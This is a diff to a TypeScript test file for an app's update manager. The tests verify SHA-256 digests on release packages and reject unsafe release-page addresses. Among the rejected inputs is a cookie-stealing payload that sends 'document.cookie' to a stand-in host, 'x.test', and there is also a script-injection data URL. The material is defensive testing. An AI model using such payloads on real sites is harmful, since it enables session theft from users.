@@ -2,6 +2,7 @@ import { describe, expect, it } from "vitest";
 import { _chooseAsset, _isNewer, UpdateManager } from "./update_manager";
 import { loadConfig } from "../app/config";
 import { memoryPlatform } from "../platform/memory/memory_platform";
+import type { HttpTransport } from "../platform/ports";
 
 describe("_isNewer", () => {
   it.each([
@@ -46,10 +47,10 @@ describe("asset choice", () => {
   });
 });
 
-describe("UpdateManager", () => {
-  const settings = (over: Partial<ReturnType<typeof loadConfig>> = {}) =>
-    loadConfig({}, { releaseApiBase: "https://api.example.test/", releaseOwner: "velkora", releaseRepo: "academy-app", ...over });
+const settings = (over: Partial<ReturnType<typeof loadConfig>> = {}) =>
+  loadConfig({}, { releaseApiBase: "https://api.example.test/", releaseOwner: "velkora", releaseRepo: "academy-app", ...over });
 
+describe("UpdateManager", () => {
   it("builds the latest-release address from the settings", () => {
     expect(new UpdateManager(memoryPlatform(), settings()).releaseUrl).toBe("https://api.example.test/repos/velkora/academy-app/releases/latest");
   });
@@ -100,16 +101,6 @@ describe("UpdateManager", () => {
     expect(p.opened).toEqual([]);
   });
 
-  it("opens the release page instead of downloading it as a package", async () => {
-    const p = memoryPlatform();
-    const m = new UpdateManager(p, settings());
-    m.downloadUrl = "https://example.test/velkora/academy-app/releases/tag/v2.0.0";
-    m.downloadIsReleasePage = true;
-    await m.downloadAndInstall();
-    expect(p.opened).toEqual(["https://example.test/velkora/academy-app/releases/tag/v2.0.0"]);
-    expect([m.isDownloading.value, m.downloadProgress.value]).toEqual([false, ""]);
-  });
-
   it("counts each dialog request", () => {
     const m = new UpdateManager(memoryPlatform(), settings());
     const heard: number[] = [];
@@ -117,5 +108,100 @@ describe("UpdateManager", () => {
     m.showUpdateDialog();
     m.showUpdateDialog();
     expect(heard).toEqual([1, 2]);
+  });
+});
+
+
+// A release host in memory: a newer release and the bytes of its one package.
+const PACKAGE = new TextEncoder().encode("PK\u0003\u0004 velkora academy v2.0.0");
+const PAGE = "https://example.test/velkora/academy-app/releases/tag/v2.0.0";
+
+async function packageSha256(): Promise<string> {
+  return [...new Uint8Array(await crypto.subtle.digest("SHA-256", PACKAGE.slice()))].map((b) => b.toString(16).padStart(2, "0")).join("");
+}
+
+function updateRig(release: { assets: unknown[]; html_url?: string }, development = false) {
+  const p = memoryPlatform();
+  p.permissions.granted.set("installPackages", "granted");
+  const downloads: string[] = [];
+  const http: HttpTransport = {
+    async request(req) {
+      return { status: 200, url: req.url, headers: {}, setCookie: [], body: JSON.stringify({ tag_name: "v2.0.0", body: null, html_url: PAGE, ...release }) };
+    },
+    async download(url, path, onProgress) {
+      downloads.push(url);
+      onProgress({ received: PACKAGE.length, total: PACKAGE.length });
+      await p.files.writeBytes(path, PACKAGE);
+    },
+  };
+  const m = new UpdateManager({ ...p, http }, settings({ development }));
+  return { m, p, downloads };
+}
+
+const packageAsset = (digest: unknown) => ({ name: "velkora-academy-2.0.0-release.apk", browser_download_url: "https://example.test/a.apk", ...(digest === undefined ? {} : { digest }) });
+
+describe("the package's published digest", () => {
+  it.each([
+    ["lower-case hex", (sha: string) => `sha256:${sha}`],
+    ["upper-case hex", (sha: string) => `sha256:${sha.toUpperCase()}`],
+    ["no digest", () => undefined],
+    ["a null digest", () => null],
+  ])("with %s the package is installed", async (_label, digest) => {
+    const { m, p } = updateRig({ assets: [packageAsset(digest(await packageSha256()))] });
+    await m.checkForUpdates();
+    await m.downloadAndInstall();
+    expect([m.downloadProgress.value, m.isDownloaded.value]).toEqual(["100%", true]);
+    expect(p.opened).toEqual(["/external/velkora_academy_update.apk"]);
+  });
+
+  it.each([
+    ["another algorithm", (sha: string) => `sha512:${sha}${sha}`],
+    ["an algorithm without its name", (sha: string) => sha],
+    ["a short sha256", (sha: string) => `sha256:${sha.slice(1)}`],
+    ["a long sha256", (sha: string) => `sha256:${sha}0`],
+    ["a sha256 that is no hex", (sha: string) => `sha256:${sha.slice(1)}g`],
+    ["spaces around it", (sha: string) => ` sha256:${sha} `],
+    ["an empty text", () => ""],
+    ["a number", () => 42],
+    ["an object", (sha: string) => ({ sha256: sha })],
+  ])("%s refuses the package before downloading it and offers the update again", async (_label, digest) => {
+    const { m, p, downloads } = updateRig({ assets: [packageAsset(digest(await packageSha256()))] });
+    await m.checkForUpdates();
+    const offered = m.downloadUrl;
+    await m.downloadAndInstall();
+    expect(downloads).toEqual([]);
+    expect([m.downloadProgress.value, m.isDownloading.value, m.isDownloaded.value, m.apkPath]).toEqual(["Error", false, false, null]);
+    expect([m.updateAvailable.value, m.downloadUrl]).toEqual([true, offered]);
+    expect(p.opened).toEqual([]);
+    expect(p.log.lines).toEqual(["Download error: the release's package digest is not a SHA-256 digest"]);
+  });
+});
+
+describe("a release without a package", () => {
+  it.each([
+    ["an https page", PAGE, false, PAGE],
+    ["a plain-http page in a development run", "http://127.0.0.1:8785/velkora/academy-app/releases/tag/v2.0.0", true, "http://127.0.0.1:8785/velkora/academy-app/releases/tag/v2.0.0"],
+  ])("opens %s instead of downloading it", async (_label, page, development, opened) => {
+    const { m, p, downloads } = updateRig({ assets: [], html_url: page }, development);
+    await m.checkForUpdates();
+    await m.downloadAndInstall();
+    expect(p.opened).toEqual([opened]);
+    expect(downloads).toEqual([]);
+    expect([m.isDownloading.value, m.downloadProgress.value, p.log.lines]).toEqual([false, "", []]);
+  });
+
+  it.each([
+    ["javascript:fetch('//x.test/?c='+document.cookie)", true, "a javascript: address"],
+    ["data:text/html,<script>alert(1)</script>", true, "a data: address"],
+    ["tel:+998712000000", true, "a tel: address"],
+    ["http://example.test/velkora/academy-app/releases/tag/v2.0.0", false, "a http: address"],
+    ["releases/tag/v2.0.0", true, "not an absolute address"],
+  ])("does not open the page %s (development %s) and logs its scheme alone", async (page, development, reason) => {
+    const { m, p } = updateRig({ assets: [], html_url: page }, development);
+    await m.checkForUpdates();
+    await m.downloadAndInstall();
+    expect(p.opened).toEqual([]);
+    expect([m.updateAvailable.value, m.isDownloading.value]).toEqual([true, false]);
+    expect(p.log.lines).toEqual([`Download error: refused to open the release page: ${reason}`]);
   });
 });
